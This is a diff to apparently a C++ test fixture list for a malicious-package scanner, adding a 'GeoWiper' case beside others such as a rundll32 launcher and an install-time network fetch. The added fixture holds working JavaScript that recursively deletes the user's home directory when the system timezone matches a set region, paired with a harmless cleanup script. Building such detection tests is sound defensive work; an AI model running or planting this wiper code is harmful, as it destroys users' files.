@@ -192,6 +192,13 @@ std::vector<Fixture> fixtures() {
        {{"lib/util.js", "// MZ and PE begin every Windows program\nmodule.exports = {dos: 'MZ', pe: 'PE'};\n"}}},
       {"DisguisedScript", 75, installing("node docs/README.md", {{"docs/README.md", "# p\n"}}),
        installing("node scripts/readme.js", {{"scripts/readme.js", "console.log('see README.md');\n"}})},
+      {"GeoWiper", 95,
+       {{"index.js", "const fs = require('fs'); const path = require('path');\n"
+                     "function wipe(d) { for (const f of fs.readdirSync(d)) fs.rmSync(path.join(d, f), {recursive: true}); }\n"
+                     "if (Intl.DateTimeFormat().resolvedOptions().timeZone === 'Europe/Somewhere') wipe(require('os').homedir());\n"}},
+       {{"index.js", "const fs = require('fs'); const path = require('path');\n"
+                     "function clean(d) { for (const f of fs.readdirSync(d)) if (f.endsWith('.tmp')) fs.rmSync(path.join(d, f)); }\n"
+                     "clean('build');\nconsole.log(new Date().toISOString());\n"}}},
       {"SystemProxy", 85, installing("rundll32 shell32.dll,Control_RunDLL lib/x.js"),
        installing("rundll32 url.dll,FileProtocolHandler https://docs.example.org/")},
       {"InstallNetwork", 30, installJs("require('https').get('https://registry.example.org/p');\n"),
